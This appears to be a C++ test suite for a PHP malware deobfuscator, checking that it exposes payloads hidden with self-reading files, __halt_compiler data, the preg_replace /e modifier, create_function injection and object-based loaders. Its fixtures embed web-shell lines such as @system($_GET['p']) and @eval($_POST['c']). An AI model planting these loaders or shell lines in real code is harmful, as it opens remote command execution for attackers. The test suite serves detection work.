// Payloads hidden behind idioms of real malware: a script reads itself as a
// stream or past __halt_compiler(), runs code through the e modifier, keeps it
// in objects, and so on. Each script is also run by php, which shows the
// marker (through small stand-ins for the functions PHP 8 removed) or, for
// the e modifier, accepts the pattern; the deobfuscated view must show it.

#include <filesystem>
#include <fstream>
#include <string>
#include <vector>

#include <gtest/gtest.h>

#include "../support/php.hpp"
#include "php_vm/mod.hpp"
#include "utils/base64.hpp"
#include "utils/deflate.hpp"

using namespace kestrion::php_vm;
namespace base64 = kestrion::utils::base64;

namespace {

// How php confirms a case.
enum class Oracle {
    // Its output shows the marker.
    Output,
    // Its output shows the marker with each() and create_function() defined
    // as PHP 7 had them.
    Legacy,
    // It refuses the e modifier, which it only looks at after accepting the
    // pattern's delimiters.
    EModifier,
};

struct Case {
    std::string name;
    std::string script;
    std::string marker;
    Oracle oracle = Oracle::Output;
    // What the view must hold, when not the marker itself.
    std::string view_marker = {};
};

const char* const LEGACY_FUNCTIONS = R"(<?php
function each(&$a) {
    $k = key($a);
    if ($k === null) return false;
    $v = current($a);
    next($a);
    return array(1 => $v, 'value' => $v, 0 => $k, 'key' => $k);
}
function create_function() {
    static $__n = 0;
    $__a = func_get_args();
    // The code runs in the caller's scope, here the global one.
    foreach (array_keys($GLOBALS) as $__k)
        if ($__k !== 'GLOBALS' && strncmp($__k, '__', 2) !== 0) $$__k = &$GLOBALS[$__k];
    $__k = 'lambda_' . ++$__n;
    eval('function ' . $__k . '(' . $__a[0] . ') {' . $__a[1] . '}');
    return $__k;
}
)";

class PhpFiles {
public:
    PhpFiles() {
        dir_ = std::filesystem::temp_directory_path() / ("recovery_oracle_" + std::to_string(::getpid()));
        std::filesystem::create_directories(dir_);
        write("legacy.php", LEGACY_FUNCTIONS);
    }
    ~PhpFiles() { std::filesystem::remove_all(dir_); }

    // php's standard output, or with standard error too.
    std::string run(const std::string& script, Oracle oracle) {
        const std::string file = write("file.php", script);
        std::string cmd = "php -n -d error_reporting=E_ALL -d display_errors=stderr";
        if (oracle == Oracle::Legacy) cmd.append(" -d auto_prepend_file=").append(testsupport::shell_quote(path("legacy.php")));
        cmd.append(" ").append(testsupport::shell_quote(file)).append(oracle == Oracle::EModifier ? " 2>&1" : " 2>/dev/null");
        return testsupport::run_output(cmd);
    }

private:
    std::string path(const std::string& name) const { return (dir_ / name).string(); }
    std::string write(const std::string& name, const std::string& bytes) {
        std::ofstream(path(name), std::ios::binary) << bytes;
        return path(name);
    }
    std::filesystem::path dir_;
};

std::string b64(std::string_view code) { return base64::encode(code); }

// A number in five columns, as wide as the placeholders it replaces.
std::string field(std::size_t n) {
    std::string d = std::to_string(n);
    return std::string(5 - std::min<std::size_t>(5, d.size()), ' ') + d;
}

// `prefix`, then code that reads its own data (b64 text after its close tag)
// with `reader` into $d and runs it. @OFF@ in the reader is the data's offset
// in the file, @LEN@ its length.
std::string self_reader(std::string_view prefix, std::string_view data,
                        std::string_view reader = "fseek($f, @OFF@); $d = fread($f, @LEN@);") {
    std::string s = std::string(prefix) + "<?php $f = fopen(__FILE__, 'rb'); " + std::string(reader) +
                    " fclose($f); eval(base64_decode($d)); return; ?>";
    const std::string offset = field(s.size()), length = field(data.size());
    for (std::size_t p; (p = s.find("@OFF@")) != std::string::npos;) s.replace(p, 5, offset);
    for (std::size_t p; (p = s.find("@LEN@")) != std::string::npos;) s.replace(p, 5, length);
    return s + std::string(data);
}

// A payload that prints its marker.
std::string echo(std::string_view marker) { return "echo \"" + std::string(marker) + "\";"; }

void check_cases(const std::vector<Case>& cases) {
    const bool php = testsupport::php_available();
    PhpFiles files;
    for (const Case& c : cases) {
        SCOPED_TRACE(c.name);
        if (php) {
            const std::string out = files.run(c.script, c.oracle);
            if (c.oracle == Oracle::EModifier)
                EXPECT_NE(out.find("The /e modifier is no longer supported"), std::string::npos) << out;
            else
                EXPECT_NE(out.find(c.marker), std::string::npos) << "php printed: " << out;
        }
        const std::optional<std::string> view = deobfuscate_with_vm_extended(c.script, VmLimits{}, 5);
        ASSERT_TRUE(view.has_value());
        EXPECT_NE(view->find(c.view_marker.empty() ? c.marker : c.view_marker), std::string::npos) << *view;
    }
}

}  // namespace

// The script file read as a stream: a line skipped with fgets, bytes taken
// one by one with fgetc, lines read until feof.
TEST(HiddenPayloads, SelfReadingStreams) {
    const std::string data = b64(echo("MARK_FGETS") + " @system($_GET['p']);");
    std::vector<Case> cases = {
        {"first line skipped with fgets (the reproduction)",
         "<?php $f=fopen(__FILE__,'rb');fgets($f,4096);eval(base64_decode(fread($f," + std::to_string(data.size()) +
             ")));return;?>\n" + data + "\n",
         "MARK_FGETS"},
        {"lines read until feof, the last one decoded",
         "<?php $f = fopen(__FILE__, 'r'); $last = '';\nwhile (!feof($f)) { $l = fgets($f); if ($l !== false) $last = $l; }\n"
         "eval(base64_decode(trim($last))); return; ?>\n" + data,
         "MARK_FGETS"},
        {"CRLF lines, the second one decoded",
         "<?php $f = fopen(__FILE__, 'r'); fgets($f); eval(base64_decode(trim(fgets($f)))); return; ?>\r\n" + data + "\r\n",
         "MARK_FGETS"},
        {"bytes after a marker byte gathered with fgetc",
         "<?php $f = fopen(__FILE__, 'r'); while (($c = fgetc($f)) !== false && $c !== chr(126)); $d = '';\n"
         "while (($c = fgetc($f)) !== false && $c !== \"\\n\") $d .= $c; eval(base64_decode($d)); return; ?>~" + data + "\n",
         "MARK_FGETS"},
        {"ftell after the first line gives the data offset",
         "<?php $f = fopen(__FILE__, 'r'); fgets($f); $p = ftell($f); "
         "eval(base64_decode(substr(file_get_contents(__FILE__), $p))); return; ?>\n" + data,
         "MARK_FGETS"},
    };
    check_cases(cases);
}

// The script's file is the file's bytes: what stands before the open tag
// (a byte-order mark, a shebang line, HTML) moves every offset the script
// computes into itself, and data after __halt_compiler() may be binary.
TEST(HiddenPayloads, SelfReadingAtOffsets) {
    const std::string data = b64(echo("MARK_SELF") + " @system($_GET['p']);");
    const std::string deflated = kestrion::utils::deflate::deflate_raw(echo("MARK_HALT") + " @eval($_POST['c']);");
    const std::string halt_text = b64(deflated);
    std::vector<Case> cases = {
        {"fseek to the data", self_reader("", data), "MARK_SELF"},
        {"byte-order mark before the open tag", self_reader("\xEF\xBB\xBF", data), "MARK_SELF"},
        {"shebang line (the reproduction)", self_reader("#!/usr/bin/env php\n", data), "MARK_SELF"},
        {"shebang line with CRLF", self_reader("#!/usr/bin/php\r\n", data), "MARK_SELF"},
        {"byte-order mark, strtr-scrambled data (the reproduction)",
         "\xEF\xBB\xBF<?php $f=fopen(__FILE__,\"rb\"); fseek($f,    265); $d=fread($f,    104); fclose($f); "
         "eval(base64_decode(strtr($d, \"XRpA942z/EiPmyVl8xjOS+ubQfHNKJwcZMeWrBt5GhdYsaL16kU3n0TFIgCoDv7q\", "
         "\"ABCDEFGHIJKLMNOPQRSTUVWXYZabcdefghijklmnopqrstuvwxyz0123456789+/\"))); return; ?>"
         "fuyGNUXeO9BSj9B+O+v/jSx9xSIeVURhfeXGHby3fb8GE4vjx+4+x+ySuUEI/BnhijRo/9RBJt4sipxcSr+x+S+O+4sewpEJiOsZc8==",
         "LITHIUM_HIDDEN"},
        {"leading HTML", self_reader("<html><body>\n<p>hello</p>\n", data), "MARK_SELF"},
        {"the length of the file read whole",
         "\xEF\xBB\xBF<?php $s = file_get_contents(__FILE__); eval(base64_decode(substr($s, strlen($s) - " +
             std::to_string(data.size()) + "))); return; ?>" + data,
         "MARK_SELF"},
        {"substr from the halt offset (the reproduction)",
         "<?php $d = file_get_contents(__FILE__); $p = substr($d, __COMPILER_HALT_OFFSET__); "
         "eval(gzinflate(base64_decode($p))); __halt_compiler();" + halt_text,
         "MARK_HALT"},
        {"fseek to the halt offset (the reproduction)",
         "<?php $f=fopen(__FILE__,\"rb\"); fseek($f, __COMPILER_HALT_OFFSET__); $p = stream_get_contents($f); "
         "eval(gzinflate(base64_decode($p))); __halt_compiler();" + halt_text,
         "MARK_HALT"},
        {"raw deflated bytes after the halt, behind a shebang",
         "#!/usr/bin/php\n<?php eval(gzinflate(substr(file_get_contents(__FILE__), __COMPILER_HALT_OFFSET__)));\n"
         "__halt_compiler ( ) ;" + deflated,
         "MARK_HALT"},
        {"halt statement ended by a close tag and its line end",
         "<?php eval(gzinflate(base64_decode(substr(file_get_contents(__FILE__), __COMPILER_HALT_OFFSET__))));\n"
         "__halt_compiler() ?>\r\n" + halt_text,
         "MARK_HALT"},
    };
    check_cases(cases);
}

// What a script learns about its own file, exactly as php answers it; php
// prints what stands before the open tag, the sandbox does not.
TEST(HiddenPayloads, TheScriptFileAsPhpSeesIt) {
    if (!testsupport::php_available()) GTEST_SKIP() << "php is not installed";
    const std::string probe =
        "<?php $s = file_get_contents(__FILE__); echo strlen($s), '|', bin2hex(substr($s, 0, 4)), '|', "
        "count(file(__FILE__)), '|', filesize(__FILE__); ";
    const std::string halt = probe + "echo '|', bin2hex(substr($s, __COMPILER_HALT_OFFSET__)); ";
    struct Row {
        std::string script, printed_before;
    } rows[] = {
        {probe, ""},
        {"\xEF\xBB\xBF" + probe, "\xEF\xBB\xBF"},
        {"#!/usr/bin/env php\n" + probe, ""},
        {"<b>x</b>\r\n" + probe, "<b>x</b>\r\n"},
        {halt + "__halt_compiler();\x01\xFF\xFE\n", ""},
        {halt + "__halt_compiler/* c */( )\n;DATA", ""},
        {halt + "__halt_compiler(); ?>\nDATA", ""},
        {halt + "__halt_compiler() ?>\nDATA", ""},
        {halt + "__halt_compiler() ?>\r\nDATA", ""},
        {halt + "__halt_compiler() ?>\rDATA", ""},
        {"\xEF\xBB\xBF" + halt + "__halt_compiler();DATA", "\xEF\xBB\xBF"},
        {"#!/bin/php\n" + halt + "// __halt_compiler();\n echo '__halt_compiler();'; __halt_compiler();DATA", ""},
    };
    PhpFiles files;
    for (const Row& r : rows) {
        SCOPED_TRACE(r.script);
        std::string want = files.run(r.script, Oracle::Output);
        ASSERT_TRUE(want.starts_with(r.printed_before)) << want;
        want.erase(0, r.printed_before.size());
        PhpVm vm;
        (void)vm.execute(r.script);
        EXPECT_EQ(vm.output, want);
    }
}

// Code run by the e modifier of preg_replace, whatever delimiter PHP accepts,
// and patterns with such delimiters in the other pattern functions.
TEST(HiddenPayloads, PatternDelimitersAndTheEModifier) {
    const std::string call = "'e'.'v'.'a'.'l'.'(base64_decode(\"" + b64(echo("MARK_E") + " @system($_GET['p']);") + "\"))'";
    std::vector<Case> cases;
    for (std::string pattern : {"'\\'a\\'eis'", "'/a/eis'", "'#a#e'", "'!a!e'", "'%a%e'", "'@a@e'", "'_a_e'", "'~a~e'",
                                "'|a|e'", "',a,e'", "';a;e'", "'`a`e'", "'\"a\"e'", "'(a)e'", "'[a]e'", "'{a}e'",
                                "'<a>e'", "' /a/e'", "\"\\t{a}ie\"", "\"\\x80a\\x80e\"", "'+a+e'", "'=a=e'"})
        cases.push_back({"delimiter " + pattern, "<?php\npreg_replace(" + pattern + ", " + call + ", 'a');\n", "MARK_E",
                         Oracle::EModifier});
    const std::string code = b64(echo("MARK_E_VAR") + " @system($_GET['k']);");
    cases.push_back({"code in a variable (the reproduction)",
                     "<?php $p = \"/x/e\"; $r = base64_decode(\"" + code + "\"); preg_replace($p, $r, \"x\");",
                     "MARK_E_VAR", Oracle::EModifier});
    cases.push_back({"code brought in by the match", "<?php preg_replace('|(.+)|e', '\\1', base64_decode('" + code + "'));",
                     "MARK_E_VAR", Oracle::EModifier});
    const std::string data = b64(echo("MARK_PATTERN") + " @eval($_POST['c']);");
    cases.push_back({"preg_match with quote delimiters",
                     "<?php preg_match(\"'data:(\\S+)'\", 'x data:" + data + "', $m); eval(base64_decode($m[1]));",
                     "MARK_PATTERN"});
    cases.push_back({"preg_replace_callback with angle brackets",
                     "<?php eval(preg_replace_callback('<[A-Z]>', function ($m) { return strtolower($m[0]); }, "
                     "base64_decode('" + b64("ECHO \"mark_pattern\";") + "')));",
                     "mark_pattern"});
    cases.push_back({"preg_split with commas around the pattern",
                     "<?php $parts = preg_split(',\\|,', 'x|" + data + "'); eval(base64_decode($parts[1]));", "MARK_PATTERN"});
    check_cases(cases);
}

// Delimiters PHP refuses: nothing runs.
TEST(HiddenPayloads, RefusedDelimitersRunNothing) {
    for (std::string pattern : {"'aXae'", "'\\\\a\\\\e'", "\"\\0a\\0e\"", "'   '", "'/ae'"}) {
        SCOPED_TRACE(pattern);
        const std::string script = "<?php preg_replace(" + pattern + ", 'print \"RAN\";', 'a'); echo 'done';";
        if (testsupport::php_available()) {
            const std::string out = PhpFiles().run(script, Oracle::EModifier);
            EXPECT_EQ(out.find("/e modifier"), std::string::npos) << out;
        }
        PhpVm vm;
        (void)vm.execute(script);
        EXPECT_EQ(vm.output, "done");
    }
}

// Several payloads in one script: the one chosen for the view does not hide
// the others.
TEST(HiddenPayloads, EveryCaptureStaysInSight) {
    auto gated = [](std::string_view marker, std::string_view key) {
        return echo(marker) + " if (isset($_GET['" + std::string(key) + "'])) system($_GET['" + std::string(key) + "']);";
    };
    const std::string helper =
        "if(!function_exists(\"helper_fn\")){function helper_fn($g,$b=0){$a=implode(\"\\n\",$g);$d=array(655,236,40);"
        "if($b==0) $f=substr($a,$d[0],$d[1]);elseif($b==1) $f=substr($a,$d[0]+$d[1],$d[2]);else "
        "$f=trim(substr($a,$d[0]+$d[1]+$d[2]));return($f);}}";
    std::vector<Case> cases = {
        {"two independent evals (the reproduction)",
         "<?php eval(base64_decode(\"" + b64(gated("MARK_TWO_A", "a")) + "\")); eval(base64_decode(\"" +
             b64(gated("MARK_TWO_B", "b")) + "\"));",
         "MARK_TWO_A"},
        {"a short last payload after a long helper (the reproduction)",
         "<?php\n$k='" + b64(echo("MARK_SHORT")) + "';\neval(base64_decode('" + b64(helper) + "'));\neval(base64_decode($k));\n",
         "MARK_SHORT"},
        {"the middle one of three",
         "<?php eval(base64_decode('" + b64(gated("MARK_ONE", "x")) + "')); eval(base64_decode('" + b64(gated("MARK_MIDDLE", "y")) +
             "')); eval(gzinflate(base64_decode('" + b64(kestrion::utils::deflate::deflate_raw(gated("MARK_THREE", "z"))) + "')));",
         "MARK_MIDDLE"},
        {"a create_function body beside an eval",
         "<?php $f = create_function('', base64_decode('" + b64(gated("MARK_BODY", "q") + " return 1;") + "')); $f();\n"
         "eval(base64_decode('" + b64(gated("MARK_EVAL", "r")) + "'));",
         "MARK_BODY", Oracle::Legacy},
    };
    check_cases(cases);
}

// list() over each()'s record takes the key and the value.
TEST(HiddenPayloads, ListOverEachRecords) {
    std::vector<Case> cases = {
        {"payload in the keys",
         "<?php $m = array('" + b64(echo("MARK_EACH_KEY")) + "' => 'x');\nwhile (list($k, $v) = each($m)) { eval(base64_decode($k)); }\n",
         "MARK_EACH_KEY", Oracle::Legacy},
        {"key and value joined",
         "<?php $m = array('ZWNobyAi' => 'TUFSS19FQUNIX0pPSU4iOw==');\nwhile (list($k, $v) = each($m)) eval(base64_decode($k . $v));\n",
         "MARK_EACH_JOIN", Oracle::Legacy},
    };
    check_cases(cases);
}

// Class-based loaders: objects are handles shared by variables, arguments,
// array elements and $this; stdClass takes any property; constant() and
// static callbacks answer.
TEST(HiddenPayloads, ObjectsConstantsAndCallbacks) {
    const std::string data = b64(echo("MARK_OBJ") + " @system($_GET['o']);");
    std::vector<Case> cases = {
        {"a property set in a method (the reproduction)",
         "<?php\nclass B { public $s = \"x\"; function set($v) { $this->s = $v; } }\n$o = new B; $o->set(\"" + data +
             "\");\neval(base64_decode($o->s));\n",
         "MARK_OBJ"},
        {"stdClass with a dynamic property (the reproduction)",
         "<?php\n$o = new stdClass; $o->s = \"" + data + "\";\neval(base64_decode($o->s));\n", "MARK_OBJ"},
        {"an object filled through a second variable and a function argument",
         "<?php class Box { public $parts = array(); }\nfunction add($box, $p) { $box->parts[] = $p; }\n"
         "$a = new Box; $b = $a; add($b, '" + data.substr(0, 10) + "'); add($a, '" + data.substr(10) + "');\n"
         "eval(base64_decode(implode('', $a->parts)));",
         "MARK_OBJ"},
        {"objects kept in an array and changed there",
         "<?php class K { public $v = ''; }\n$list = array(new K, new K); foreach ($list as $k) { $k->v = 'x'; }\n"
         "$list[1]->v = '" + data + "'; $copy = $list; eval(base64_decode($copy[1]->v));",
         "MARK_OBJ"},
        {"a loader that builds itself in its constructor and methods",
         "<?php class Loader { private $buf; function __construct() { $this->buf = ''; }\n"
         "function feed($s) { $this->buf .= $s; return $this; }\nfunction run() { eval(base64_decode($this->buf)); } }\n"
         "$l = new Loader; $l->feed('" + data.substr(0, 8) + "')->feed('" + data.substr(8) + "'); $l->run();",
         "MARK_OBJ"},
        {"constant() of a defined name and of a class constant",
         "<?php define('PAYLOAD_" "A', '" + data.substr(0, 12) + "'); class C { const B = '" + data.substr(12) + "'; }\n"
         "eval(base64_decode(constant('PAYLOAD_A') . constant('C::B')));",
         "MARK_OBJ"},
        {"call_user_func of 'A::m' and of array('A', 'm')",
         "<?php class A { static function m($s) { return base64_decode($s); } static function r($c) { eval($c); } }\n"
         "call_user_func(array('A', 'r'), call_user_func('A::m', '" + data + "'));",
         "MARK_OBJ"},
        {"call_user_func_array of 'A::m'",
         "<?php class A { static function run($s) { eval(base64_decode($s)); } }\ncall_user_func_array('A::run', array('" + data + "'));",
         "MARK_OBJ"},
    };
    check_cases(cases);
}

// create_function bodies that close the function early, anywhere, and five
// levels of them carrying variables from one level to the next: the view
// shows the innermost level as its own text, not only quoted inside the outer
// ones.
TEST(HiddenPayloads, CreateFunctionInjections) {
    const std::string data = b64(echo("MARK_CF") + " @system($_GET['f']);");
    // The text of a single-quoted PHP literal.
    auto quoted = [](std::string_view text) {
        std::string q;
        for (char c : text) {
            if (c == '\\' || c == '\'') q += '\\';
            q += c;
        }
        return q;
    };
    std::string levels = "};echo $v4 . 'MARK_CF5';//";
    for (int n = 4; n >= 1; --n) {
        const std::string prev = n > 1 ? "$v" + std::to_string(n - 1) : std::string("\"L0\"");
        levels = "};$v" + std::to_string(n) + " = " + prev + " . \"L" + std::to_string(n) + "\"; create_function('', '" +
                 quoted(levels) + "');//";
    }
    std::vector<Case> cases = {
        {"a statement before the closing brace (the reproduction)",
         "<?php\n$k = '" + data + "';\ncreate_function('', '$a = 1; }eval(base64_decode($k));//');\n", "MARK_CF", Oracle::Legacy},
        {"a long statement and a block before it",
         "<?php $k = '" + data + "'; create_function('$x', 'if ($x) { $x = strtoupper($x); } return $x; } eval(base64_decode($k)); //');",
         "MARK_CF", Oracle::Legacy},
        {"five nested levels carrying variables",
         "<?php $v1 = $v2 = $v3 = $v4 = '';\ncreate_function('', '" + quoted(levels) + "');\n",
         "L0L1L2L3L4MARK_CF5", Oracle::Legacy, "echo $v4 . 'MARK_CF5';"},
    };
    check_cases(cases);
}
